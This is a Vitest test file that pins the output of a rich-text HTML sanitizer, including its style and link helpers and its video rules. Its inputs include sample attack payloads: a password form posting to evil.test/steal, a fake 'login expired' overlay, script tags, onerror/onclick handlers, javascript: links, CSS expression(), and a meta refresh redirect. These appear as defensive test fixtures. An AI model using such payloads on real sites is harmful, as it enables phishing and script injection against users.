/*
 * Pins what the rich text rules keep and drop, as pairs of input and exact output. Whole bodies go
 * through `sanitizeRichText`, whose attribute hooks call `safeStyle` and `richLinkOf`; those two
 * are also tested alone, where a single declaration or address is easier to vary. The video cases
 * come last because they depend on several rules at once: tag, class, source address and type.
 */
import { describe, expect, it } from 'vitest'
import { richLinkOf, safeStyle, sanitizeRichText } from './rich-text'

describe('sanitizeRichText', () => {
  // A dropped tag does not always take its text along: the form and its button vanish but leave
  // "密码登录", while style, script and svg go with their content. The overlay case loses its whole
  // style attribute, since `background` is not on the list, only `background-color`, and an empty
  // result removes the attribute.
  it.each([
    // what a rich text needs stays
    ['formatting', '<p>客户已下单 <b>轮胎</b><i>斜</i><u>下</u><s>删</s><br>完</p>', '<p>客户已下单 <b>轮胎</b><i>斜</i><u>下</u><s>删</s><br>完</p>'],
    ['lists', '<ul><li>一</li></ul><ol><li>二</li></ol>', '<ul><li>一</li></ul><ol><li>二</li></ol>'],
    [
      'tables',
      '<table><thead><tr><th>项目</th></tr></thead><tbody><tr><td colspan="2">机油</td></tr></tbody></table>',
      '<table><thead><tr><th>项目</th></tr></thead><tbody><tr><td colspan="2">机油</td></tr></tbody></table>',
    ],
    ['an https picture', '<img src="https://img.tubohui.test/a.png" alt="图">', '<img src="https://img.tubohui.test/a.png" alt="图">'],
    ['safe text styles', '<span style="color: #ff4444; font-weight: bold; text-align: center">红</span>', '<span style="color: #ff4444; font-weight: bold; text-align: center">红</span>'],
    ['a colour function', '<span style="color:rgb(255, 0, 0)">红</span>', '<span style="color: rgb(255, 0, 0)">红</span>'],
    [
      'a web link, opened elsewhere',
      '<a href="https://m.tubohui.test/act">活动</a>',
      '<a href="https://m.tubohui.test/act" target="_blank" rel="noopener noreferrer">活动</a>',
    ],
    // what could cover, restyle, phish or navigate goes
    ['a fixed overlay', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">登录已失效</div>', '<div>登录已失效</div>'],
    ['absolute positioning beside a colour', '<p style="position: absolute; top: 0; color: red">字</p>', '<p style="color: red">字</p>'],
    ['a style sheet', '<style>.van-toast{display:none}*{color:red}</style><p>字</p>', '<p>字</p>'],
    ['a picture loaded through a style', '<p style="background-color: url(https://evil.test/x)">字</p>', '<p>字</p>'],
    ['classes and ids of the app', '<div class="van-overlay" id="app">字</div>', '<div>字</div>'],
    [
      'a password form',
      '<form action="https://evil.test/steal" method="post">密码<input type="password" name="pwd"><button type="submit">登录</button></form>',
      '密码登录',
    ],
    ['an embedded page', '<object data="https://evil.test/x.html"></object><embed src="https://evil.test/y"><p>字</p>', '<p>字</p>'],
    ['a page refresh to elsewhere', '<meta http-equiv="refresh" content="0;url=https://evil.test"><p>字</p>', '<p>字</p>'],
    ['script and handlers', '<p onclick="steal()">好<img src="https://a.test/x.png" onerror="steal()"><script>steal()</script></p>', '<p>好<img src="https://a.test/x.png"></p>'],
    ['a script link', '<a href="javascript:steal()">点</a>', '<a>点</a>'],
    ['a link that names its window', '<a href="https://m.tubohui.test" target="_top">点</a>', '<a href="https://m.tubohui.test" target="_blank" rel="noopener noreferrer">点</a>'],
    ['a picture over plain http', '<img src="http://img.tubohui.test/a.png">', '<img>'],
    ['a picture as data', '<img src="data:image/png;base64,AAAA">', '<img>'],
    ['svg', '<svg><a href="https://evil.test"><text>点</text></a></svg><p>字</p>', '<p>字</p>'],
  ])('%s', (_name, html, expected) => {
    // Comparing the full string also pins the rewriting: `color:rgb(255, 0, 0)` gains a space
    // after the colon, and a kept link gets its `target` and `rel` from the hook whatever it asked
    // for. A link that lost its `href` gets neither.
    expect(sanitizeRichText(html)).toBe(expected)
  })

  it('gives the empty text for what is no text', () => {
    // Values that are no string, and the empty string, return before the purifier is reached.
    expect(sanitizeRichText(undefined)).toBe('')
    expect(sanitizeRichText(12)).toBe('')
    expect(sanitizeRichText('')).toBe('')
  })
})

describe('rich text styles and links', () => {
  it.each([
    ['color: red; position: fixed', 'color: red'],
    ['COLOR: Red !important', 'color: Red'],
    ['text-decoration: line-through; display: none; transform: scale(50)', 'text-decoration: line-through'],
    ['color: expression(alert(1))', ''],
    ['color: var(--x)', ''],
    ['width: 100vw; height: 100vh', ''],
  ])('%s keeps %j', (style, kept) => {
    // The property is lower-cased and `!important` cut, but the value keeps its case, so "COLOR:
    // Red !important" becomes "color: Red". Brackets pass only after a colour function, which is
    // why `expression(...)` and `var(...)` leave nothing.
    expect(safeStyle(style)).toBe(kept)
  })

  it.each([
    ['https://m.tubohui.test/a?b=1', 'https://m.tubohui.test/a?b=1'],
    [' http://m.tubohui.test ', 'http://m.tubohui.test'],
    ['/pages/main/index', null],
    ['javascript:alert(1)', null],
    [null, null],
  ])('%j opens %j', (href, url) => {
    // The address is trimmed before the test, and null counts as empty text. A path of the app has
    // no http or https scheme, so it opens nothing here.
    expect(richLinkOf(href)).toBe(url)
  })
})

describe('rich text videos', () => {
  it.each([
    [
      "the editor's video with its source",
      '<video class="ql-video" controls="controls" width="100%"><source src="https://img.tubohui.test/club/a.mp4" type="video/mp4"></video>',
      '<video class="ql-video" controls="controls" width="100%"><source src="https://img.tubohui.test/club/a.mp4" type="video/mp4"></video>',
    ],
    ['a video that would play by itself', '<video class="ql-video" autoplay src="https://img.tubohui.test/a.mp4"></video>', '<video class="ql-video" src="https://img.tubohui.test/a.mp4"></video>'],
    ['a source that is no mp4 or not over https', '<video class="ql-video"><source src="http://evil.test/a.mp4"><source src="https://a.test/x.js"></video>', '<video class="ql-video"><source><source></video>'],
    ['another class', '<video class="van-overlay" controls></video>', '<video controls=""></video>'],
    ['a handler on a video', '<video class="ql-video" onplay="steal()" poster="https://evil.test/p.png"></video>', '<video class="ql-video"></video>'],
  ])('%s', (_name, html, expected) => {
    // A refused address costs the `source` its `src`, not the element, so two bare tags remain.
    // `autoplay` and `poster` are not among the allowed attributes. `class` survives only when it
    // is exactly `ql-video`, while `controls` is judged separately and stays, written out as
    // `controls=""`.
    expect(sanitizeRichText(html)).toBe(expected)
  })
})
